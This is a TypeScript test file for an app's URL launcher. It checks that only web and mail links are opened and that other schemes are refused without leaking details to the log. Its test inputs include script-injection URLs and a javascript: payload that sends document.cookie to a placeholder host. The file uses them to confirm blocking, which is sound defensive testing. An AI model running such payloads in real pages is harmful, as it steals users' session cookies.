/*
 * Tests the scheme rule on its own, then the browser and fake launchers that apply it before
 * opening anything. The browser launcher gets a substitute window that writes its calls to an
 * array, so their order and arguments are compared as text. Every test starts from a fresh
 * platform, disposed of afterwards, which supplies the captured log lines and the fake launcher.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { setupTestPlatform, type TestPlatform } from '../test_support';
import { BrowserUrlLauncher, launchableUrl } from './url_launcher';

let t: TestPlatform;
beforeEach(() => {
  t = setupTestPlatform();
});
afterEach(() => t.dispose());

describe('the scheme rule', () => {
  it.each<[string, string | null]>([
    ['https://velmora.cl/privacidad', 'https://velmora.cl/privacidad'],
    ['HTTP://Velmora.cl', 'http://velmora.cl/'],
    ['  https://velmora.cl/a b  ', 'https://velmora.cl/a%20b'],
    ['mailto:soporte@velmora.cl?subject=Hola', 'mailto:soporte@velmora.cl?subject=Hola'],
    ['MAILTO:soporte@velmora.cl', 'mailto:soporte@velmora.cl'],
    ['javascript:alert(1)', null],
    [' JavaScript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['intent://scan/#Intent;scheme=zxing;package=x;end', null],
    ['file:///data/data/cl.velmora.app/databases/velmora.db', null],
    ['content://com.android.contacts/contacts', null],
    ['tel:+56912345678', null],
    ['market://details?id=cl.velmora.app', null],
    ['//velmora.cl/privacidad', null],
    ['/privacidad', null],
    ['https://', null],
    ['', null],
  ])('%j → %j', (url, launched) => {
    expect(launchableUrl(url)).toBe(launched);
  });
});

describe('BrowserUrlLauncher', () => {
  function standIn() {
    const calls: string[] = [];
    const win = {
      open: (url: string, target: string, features: string) =>
        calls.push(`open ${url} ${target} ${features}`),
      location: { assign: (url: string) => calls.push(`assign ${url}`) },
    };
    return { calls, launcher: new BrowserUrlLauncher(win) };
  }

  it('opens web pages in a new tab without an opener and mail through the location', async () => {
    const { calls, launcher } = standIn();
    expect(await launcher.open('https://velmora.cl/privacidad')).toBe(true);
    expect(await launcher.open('mailto:soporte@velmora.cl')).toBe(true);
    expect(calls).toEqual([
      'open https://velmora.cl/privacidad _blank noopener',
      'assign mailto:soporte@velmora.cl',
    ]);
  });

  it('refuses any other scheme without touching the window, logging the scheme only', async () => {
    const { calls, launcher } = standIn();
    expect(await launcher.open('javascript:fetch("https://x.example/?"+document.cookie)')).toBe(false);
    expect(calls).toEqual([]);
    expect(t.console.lines.at(-1)).toContain(
      '[UrlLauncher] Enlace no abierto: esquema no permitido (javascript)',
    );
    // The script after the scheme mentions `document.cookie`, so this fails if more than the
    // scheme gets logged.
    expect(t.console.lines.at(-1)).not.toContain('cookie');
  });

  it('answers false when the window throws', async () => {
    // A throwing window must end in a false answer, not a rejected promise.
    const launcher = new BrowserUrlLauncher({
      open: () => {
        throw new Error('blocked');
      },
      location: { assign: () => undefined },
    });
    expect(await launcher.open('https://velmora.cl')).toBe(false);
  });
});

describe('FakeUrlLauncher', () => {
  it('applies the rule, records what it opened and refused, and can report no handler', async () => {
    const f = t.urlLauncher;
    // Opened through the platform but expected in `f.opened` below: both names must reach the same
    // fake.
    expect(await t.platform.urlLauncher.open('HTTPS://velmora.cl')).toBe(true);
    expect(await f.open('javascript:alert(1)')).toBe(false);
    f.available = false;
    expect(await f.open('mailto:a@b.cl')).toBe(false);
    // The mail address is recorded although its answer was false, because `available` changes only
    // the answer, not the recording.
    expect(f.opened).toEqual(['https://velmora.cl/', 'mailto:a@b.cl']);
    expect(f.refused).toEqual(['javascript:alert(1)']);
  });
});
